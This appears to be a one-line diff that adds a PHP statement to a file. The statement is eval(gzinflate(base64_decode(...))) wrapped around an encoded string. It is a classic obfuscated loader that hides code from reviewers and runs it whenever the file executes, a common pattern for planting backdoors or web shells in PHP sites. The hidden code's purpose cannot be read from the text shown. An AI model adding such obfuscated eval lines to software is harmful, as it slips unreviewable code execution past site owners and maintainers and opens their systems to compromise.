@@ -1,0 +1,1 @@
+eval(gzinflate(base64_decode('Sy1LzNFISixONTOJT0lNzk9J1VCPCvfLT6p0zEt2dzNNcrfMiHJONlfX1LQGAA==')));
